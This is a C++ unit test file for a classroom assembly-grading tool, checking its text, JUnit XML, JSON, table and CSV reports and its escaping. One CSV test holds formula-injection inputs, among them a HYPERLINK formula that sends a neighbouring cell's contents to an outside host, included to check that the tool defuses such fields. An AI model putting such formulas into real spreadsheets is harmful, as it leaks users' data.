// A source tested end to end, and the reports: the test command's text, JUnit XML and
// JSON, the grade command's table, CSV and JSON, and the escaping beneath them.

#include <gtest/gtest.h>

#include <filesystem>
#include <nlohmann/json.hpp>
#include <regex>
#include <string>

#include "SystemReason.h"
#include "TempFolder.h"
#include "classroom/Reports.h"
#include "classroom/Xml.h"

namespace {

using namespace classroom;
using Json = nlohmann::json;

// P1 := 2 * P0, then P1 := 2 * P0 + 1, then a halt (the 6th instruction).
const char* const kTwice = " ORG\n RDX P0\n ADX A\n WRX P1\n INX A\n WRX P1\n DB 0F0H\n";

// Counted from RDX as instruction 1, the program above with P0 = 5 writes 10 at instruction 3 and
// 11 at instruction 5. So "five" passes on the final value, "first write" matches 10 but fails on
// 11 against 12, and "no halt" fails because the DB byte halts the run. A change to the program
// moves the instruction numbers that the expectations below spell out.
const char* const kTests = R"([[test]]
name = "five"
set = { P0 = 5 }
expect = { P1 = 11 }
halt = true

[[test]]
name = "first write"
set = { P0 = 5 }
writes = { P1 = [10, 12] }

[[test]]
name = "no halt"
set = { P0 = 1 }
halt = false
)";

TEST(TestSource, RunsEveryCaseOnTheAssembledSource) {
    testsupport::TempFolder dir;
    const std::string source = dir.Write("twice.s", kTwice);
    const TestFile tests = ParseTestFile(kTests, "tests.toml");
    ASSERT_TRUE(tests.ok()) << tests.ErrorText();
    std::vector<std::string> seen;
    const SourceReport report = TestSource(
        source, tests, nullptr, [&seen](const CaseResult& r) { seen.push_back(r.name); });
    // The callback has to see the cases once each and in file order: a skipped, repeated or
    // reordered case makes the two lists differ.
    EXPECT_EQ(seen, tests.CaseNames());
    // A failed write is told by its ordinal and the instruction it happened at, a failed halt
    // check by how the run ended. Values print as $ and four hex digits, so 11 shows as $000B.
    EXPECT_EQ(TestText(report),
              "PASS five\n"
              "FAIL first write: second write to P1 was $000B, expected $000C (at instruction 5)\n"
              "FAIL no halt: expected no halt (ended at a halt after 6 instructions)\n"
              "1 of 3 passed\n");
    EXPECT_FALSE(report.AllPassed());

    // parse() throws on malformed text, so this line also checks that the JSON is well-formed.
    const Json j = Json::parse(TestJson(report));
    EXPECT_EQ(j["source"], source);
    EXPECT_EQ(j["tests"], "tests.toml");
    EXPECT_TRUE(j["error"].is_null());
    EXPECT_EQ(j["passed"], 1);
    EXPECT_EQ(j["total"], 3);
    // ASSERT rather than EXPECT: j is const, and indexing a const nlohmann array past its end is
    // undefined, so the test has to stop here if a case is missing.
    ASSERT_EQ(j["cases"].size(), 3u);
    const Json& second = j["cases"][1];
    EXPECT_EQ(second["name"], "first write");
    EXPECT_EQ(second["passed"], false);
    EXPECT_EQ(second["verdict"], "fail");
    // The run goes on to the halt at instruction 6 although the wrong write came earlier; open_at
    // holds that earlier number, 5, the same one the text report gives.
    EXPECT_EQ(second["executed"], 6);
    EXPECT_EQ(second["end"], "halt");
    EXPECT_EQ(second["open_at"], 5);
    // R1 ends at 2 * 5 + 1 = 11, the value last written to P1. The dump has the full 16 registers,
    // and a port that neither the case nor the program touches, such as PF, shows as 0.
    EXPECT_EQ(second["registers"]["R1"], 11);
    EXPECT_EQ(second["registers"].size(), 16u);
    EXPECT_EQ(second["ports"]["P0"], 5);
    EXPECT_EQ(second["ports"]["PF"], 0);
    // These are the writes that happened, 10 and 11, not the 10 and 12 the case asked for.
    EXPECT_EQ(second["writes"], Json::parse(R"([{"port": "P1", "value": 10, "at": 3},
                                                {"port": "P1", "value": 11, "at": 5}])"));
    EXPECT_EQ(j["cases"][0]["reason"], "");
}

// The first failure of an assembly, "FILE:LINE: Error: MESSAGE", an included file named
// from the folder the source was given in; and whatever else leaves nothing to run.
TEST(TestSource, WhatLeavesNothingToRun) {
    testsupport::TempFolder dir;
    std::filesystem::create_directories(dir.Path() / "sub");
    dir.Write("defs.s", " INX A\n ADX NOWHERE\n");
    // Given through sub/.., as a user may give it: the included file is named so too.
    const std::string given = (dir.Path() / "sub" / ".." / "main.s").string();
    // The included file's folder is the main file's, with its separator.
    const std::string shown = (dir.Path() / "sub" / "..").string() +
                              static_cast<char>(std::filesystem::path::preferred_separator);
    struct Row {
        const char* source; // nullptr: no file
        std::string error;
    };
    const Row rows[] = {
        {" ORG\n NOP\n", given + ":2: Error: Unknown Command"},
        {" ORG\n INCLUDE defs.s\n", shown + "defs.s:2: Error: Unknown Symbol"},
        {"X EQU 5\n", given + ": Error: assembles into no bytes, nothing to run"},
        {nullptr, given + ": Error: cannot open the file: " +
                      testsupport::SystemReason(testsupport::Failure::NoSuchFile)},
    };
    const TestFile tests = ParseTestFile(kTests, "tests.toml");
    for (const Row& row : rows) {
        std::filesystem::remove(dir / "main.s");
        if (row.source) dir.Write("main.s", row.source);
        const SourceReport report = TestSource(given, tests);
        EXPECT_EQ(report.error, row.error);
        // The error is the caller's to show (on standard error), not the text's again.
        EXPECT_EQ(TestText(report), "0 of 3 passed\n");
        ASSERT_EQ(report.cases.size(), 3u);
        EXPECT_EQ(report.cases[2].verdict, Verdict::Error);
        EXPECT_EQ(messages::Text(report.cases[2].reason), row.error);
        // Every key the help promises is there, null for a case that did not run.
        const Json c = Json::parse(TestJson(report))["cases"][2];
        for (const char* key : {"executed", "end", "open_at", "registers", "ports", "writes"})
            EXPECT_TRUE(c.contains(key) && c[key].is_null()) << key;
    }
    // A test file with faults runs nothing.
    dir.Write("main.s", kTwice);
    const SourceReport report = TestSource(given, ParseTestFile("x = 1", "bad.toml"));
    EXPECT_EQ(report.error,
              "bad.toml:1: Error: unknown key \"x\": a test file holds [[test]] tables only");
    EXPECT_TRUE(report.cases.empty());
}

// xml with every time="..." and timestamp="..." taken out, after checking their form.
std::string WithoutTimes(const std::string& xml) {
    const std::regex times(R"( time="\d+\.\d{3}"| timestamp="\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d")");
    return std::regex_replace(xml, times, "");
}

CaseResult Result(const std::string& name, Verdict v, const std::string& reason, bool ran = true) {
    CaseResult r;
    r.name = name;
    r.verdict = v;
    r.reason = messages::Plain(reason);
    r.ran = ran;
    r.run.end = sim::RunEnd::Halt;
    r.run.executed = 6;
    r.run.regs[1] = 0x1F;
    r.run.ports[1] = 0xABCD;
    return r;
}

TEST(Reports, JUnitEscapesNamesAndReasons) {
    SourceReport report;
    report.source = "a&b.s";
    report.cases = {Result("<five>", Verdict::Pass, ""),
                    Result("say \"hi\"", Verdict::Fail, "P1 is $0000, expected $006D\nsecond line"),
                    Result("late", Verdict::Error, "stopped after 6 instructions")};
    const std::string xml = TestJUnit(report);
    // CI servers show how long a suite and each case took, and when the suite ran.
    EXPECT_NE(xml.find("errors=\"1\" time=\"0.000\" timestamp=\""), std::string::npos) << xml;
    EXPECT_NE(xml.find("classname=\"a&amp;b.s\" time=\"0.000\"/>"), std::string::npos) << xml;
    EXPECT_EQ(WithoutTimes(xml),
              "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
              "<testsuite name=\"a&amp;b.s\" tests=\"3\" failures=\"1\" errors=\"1\">\n"
              "  <testcase name=\"&lt;five&gt;\" classname=\"a&amp;b.s\"/>\n"
              "  <testcase name=\"say &quot;hi&quot;\" classname=\"a&amp;b.s\">\n"
              "    <failure message=\"P1 is $0000, expected $006D&#10;second line\" "
              "type=\"fail\">ended at a halt after 6 instructions\n"
              "R0=$0000 R1=$001F R2=$0000 R3=$0000 R4=$0000 R5=$0000 R6=$0000 R7=$0000 R8=$0000 "
              "R9=$0000 RA=$0000 RB=$0000 RC=$0000 RD=$0000 RE=$0000 RF=$0000\n"
              "P0=$0000 P1=$ABCD P2=$0000 P3=$0000 P4=$0000 P5=$0000 P6=$0000 P7=$0000 P8=$0000 "
              "P9=$0000 PA=$0000 PB=$0000 PC=$0000 PD=$0000 PE=$0000 PF=$0000\n"
              "</failure>\n"
              "  </testcase>\n"
              "  <testcase name=\"late\" classname=\"a&amp;b.s\">\n"
              "    <error message=\"stopped after 6 instructions\" type=\"run\">ended at a halt "
              "after 6 instructions\n"
              "R0=$0000 R1=$001F R2=$0000 R3=$0000 R4=$0000 R5=$0000 R6=$0000 R7=$0000 R8=$0000 "
              "R9=$0000 RA=$0000 RB=$0000 RC=$0000 RD=$0000 RE=$0000 RF=$0000\n"
              "P0=$0000 P1=$ABCD P2=$0000 P3=$0000 P4=$0000 P5=$0000 P6=$0000 P7=$0000 P8=$0000 "
              "P9=$0000 PA=$0000 PB=$0000 PC=$0000 PD=$0000 PE=$0000 PF=$0000\n"
              "</error>\n"
              "  </testcase>\n"
              "</testsuite>\n");

    // A source that did not assemble: every case an error of the assembly.
    report.error = "x.s:3: Error: Unknown Command";
    report.cases = {Result("one", Verdict::Error, report.error, false)};
    EXPECT_EQ(WithoutTimes(TestJUnit(report)),
              "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
              "<testsuite name=\"a&amp;b.s\" tests=\"1\" failures=\"0\" errors=\"1\">\n"
              "  <testcase name=\"one\" classname=\"a&amp;b.s\">\n"
              "    <error message=\"x.s:3: Error: Unknown Command\" type=\"assembly\"/>\n"
              "  </testcase>\n"
              "</testsuite>\n");
}

TEST(Reports, XmlEscape) {
    struct Row {
        std::string text;
        bool attribute;
        std::string escaped;
    };
    const Row rows[] = {
        {"a&b<c>'d'\"e\"", false, "a&amp;b&lt;c&gt;&apos;d&apos;&quot;e&quot;"},
        {"\t\n", false, "\t\n"},
        {"\t\n", true, "&#9;&#10;"},
        {"\r", false, "&#13;"},
        {std::string("a\0b\x01\x1F\x7F", 6), false, "a?b??\x7F"},
        {"caf\xC3\xA9 \xF0\x9F\x98\x80", true, "caf\xC3\xA9 \xF0\x9F\x98\x80"}, // é and an emoji
        {"\xFF\xC3", false, "??"},                     // not UTF-8, cut short
        {"\xC0\xAF", false, "??"},                     // an overlong "/"
        {"\xED\xA0\x80", false, "???"},                // a UTF-16 surrogate
        {"\xEF\xBF\xBE\xEF\xBF\xBF", false, "??????"}, // U+FFFE, U+FFFF
        {"\xF4\x90\x80\x80", false, "????"},           // past U+10FFFF
        {"\xEF\xBF\xBD", false, "\xEF\xBF\xBD"},       // U+FFFD itself
    };
    for (const Row& row : rows)
        EXPECT_EQ(XmlEscape(row.text, row.attribute), row.escaped) << row.text;
}

// A class of three for the grade reports: alice ran and failed one case, bob has no source at all,
// carol ran into an error in her last case. The commas, quotes and non-ASCII letter in the names
// are there for the CSV quoting and the table's padding. passed is set by hand and has to agree
// with the verdicts.
ClassReport AClass() {
    ClassReport report;
    report.folder = "class";
    report.tests = "tests.toml";
    report.caseNames = {"digit 5", "a, b", "say \"hi\""};
    SubmissionResult alice;
    alice.name = "alice.s";
    alice.source = "class/alice.s";
    alice.cases = {Result("digit 5", Verdict::Pass, ""),
                   Result("a, b", Verdict::Fail, "R1 is $0001"),
                   Result("say \"hi\"", Verdict::Pass, "")};
    alice.passed = 2;
    SubmissionResult bob;
    bob.name = "bob, jr";
    bob.error = "class/bob, jr: Error: no main.s and no .s file";
    // A submission that could not run still gets one result per case name, so its row is as long
    // as the others.
    for (const std::string& name : report.caseNames)
        bob.cases.push_back(Result(name, Verdict::Error, bob.error, false));
    SubmissionResult carol;
    carol.name = "carol\xC3\xA9";
    carol.source = "class/carol\xC3\xA9/main.s";
    carol.cases = {Result("digit 5", Verdict::Pass, ""), Result("a, b", Verdict::Pass, ""),
                   Result("say \"hi\"", Verdict::Error, "out of time", true)};
    carol.passed = 2;
    report.submissions = {alice, bob, carol};
    return report;
}

TEST(Reports, GradeCsvQuotesWhatNeedsIt) {
    EXPECT_EQ(GradeCsv(AClass()), "submission,passed,total,points,max_points,same_as,digit 5,"
                                  "\"a, b\",\"say \"\"hi\"\"\"\n"
                                  "alice.s,2,3,2,3,,pass,fail,pass\n"
                                  "\"bob, jr\",0,3,0,3,,error,error,error\n"
                                  "carol\xC3\xA9,2,3,2,3,,pass,pass,error\n");
    // A field a spreadsheet would take for a formula begins with ' (=1+2 showed 3, and
    // =HYPERLINK(...) made a live link that sent a neighbouring cell away).
    for (const auto& [text, field] : std::initializer_list<std::pair<const char*, const char*>>{
             {"plain", "plain"},
             {"a\nb", "\"a\nb\""},
             {"a\rb", "\"a\rb\""},
             {"", ""},
             {"=1+2", "'=1+2"},
             {"=HYPERLINK(\"http://x/?\"&B1,\"Click here\")",
              "\"'=HYPERLINK(\"\"http://x/?\"\"&B1,\"\"Click here\"\")\""},
             {"+1", "'+1"},
             {"-1", "'-1"},
             {"@SUM(A1)", "'@SUM(A1)"},
             {"\tx", "'\tx"},
             {"\rx", "\"'\rx\""},
             {"a=1", "a=1"}})
        EXPECT_EQ(CsvField(text), field);
}

TEST(Reports, GradeTable) {
    ClassReport report = AClass();
    report.submissions[0].name = "al\tice.s"; // a control character stays out of the terminal
    EXPECT_EQ(GradeTable(report),
              "submission  passed  points  cases\n"
              "al?ice.s       2/3     2/3  +-+\n"
              "bob, jr        0/3     0/3  EEE  class/bob, jr: Error: no main.s and no .s file\n"
              "carol\xC3\xA9         2/3     2/3  ++E  out of time\n"
              "+ pass, - fail, E error; the cases in order: digit 5, a, b, say \"hi\"\n"
              "3 submissions, 0 passed every case\n");
    report.error = "class: Error: cannot read the folder";
    EXPECT_EQ(GradeTable(report), "class: Error: cannot read the folder\n");
}

TEST(Reports, GradeJson) {
    ClassReport report = AClass();
    report.submissions[1].name = "bob\xFF"; // not UTF-8: the JSON stays well-formed
    const Json j = Json::parse(GradeJson(report));
    EXPECT_EQ(j["folder"], "class");
    EXPECT_EQ(j["tests"], "tests.toml");
    EXPECT_TRUE(j["error"].is_null());
    EXPECT_EQ(j["cases"], Json::parse(R"(["digit 5", "a, b", "say \"hi\""])"));
    ASSERT_EQ(j["submissions"].size(), 3u);
    const Json& alice = j["submissions"][0];
    EXPECT_EQ(alice["name"], "alice.s");
    EXPECT_EQ(alice["source"], "class/alice.s");
    EXPECT_EQ(alice["passed"], 2);
    EXPECT_EQ(alice["total"], 3);
    EXPECT_TRUE(alice["error"].is_null());
    EXPECT_EQ(alice["cases"][1], Json::parse(R"({"name": "a, b", "result": "fail",
        "reason": "R1 is $0001", "points": 0, "max_points": 1, "executed": 6, "end": "halt",
        "open_at": 0})"));
    const Json& bob = j["submissions"][1];
    EXPECT_EQ(bob["name"], "bob\xC3\xBF") << "a name that is not UTF-8 read as Latin-1";
    EXPECT_TRUE(bob["source"].is_null()) << "a submission without a source has none";
    EXPECT_EQ(bob["error"], "class/bob, jr: Error: no main.s and no .s file");
    // Every key the help promises, null where the case did not run.
    EXPECT_EQ(bob["cases"][0], Json::parse(R"({"name": "digit 5", "result": "error",
        "reason": "class/bob, jr: Error: no main.s and no .s file", "points": 0,
        "max_points": 1, "executed": null, "end": null, "open_at": null})"));
}

// Names from a zip made on Windows: the CSV carried bytes that are not UTF-8, and the
// JSON made "M\xFCller.s" (Latin-1) and "M\x81ller.s" (code page 850) the same name.
TEST(Reports, NamesThatAreNotUtf8ReadAsLatin1) {
    const std::pair<std::string, std::string> texts[] = {
        {"plain", "plain"},
        {"caf\xC3\xA9", "caf\xC3\xA9"}, // UTF-8 stays as it is
        {"M\xFCller.s", "M\xC3\xBCller.s"},
        {"M\x81ller.s", "M\xC2\x81ller.s"},
        {"\xC3", "\xC3\x83"},             // a sequence cut short
        {"\xC0\xAF", "\xC3\x80\xC2\xAF"}, // an overlong "/"
    };
    for (const auto& [text, utf8] : texts)
        EXPECT_EQ(ReportText(text), utf8) << text;

    ClassReport report = AClass();
    report.submissions[0].name = "M\xFCller.s";
    report.submissions[1].name = "M\x81ller.s";
    const std::string csv = GradeCsv(report);
    EXPECT_EQ(ReportText(csv), csv) << "the CSV is UTF-8";
    EXPECT_NE(csv.find("\nM\xC3\xBCller.s,"), std::string::npos) << csv;
    const Json j = Json::parse(GradeJson(report));
    EXPECT_NE(j["submissions"][0]["name"], j["submissions"][1]["name"]);
    const std::string table = GradeTable(report);
    EXPECT_EQ(ReportText(table), table);
    // The marks stand in one column: each name is as wide as it reads, and a control
    // character (U+0081 here) is shown as "?".
    EXPECT_NE(table.find("\nM\xC3\xBCller.s       2/3"), std::string::npos) << table;
    EXPECT_NE(table.find("\nM?ller.s       0/3"), std::string::npos) << table;
}

} // namespace
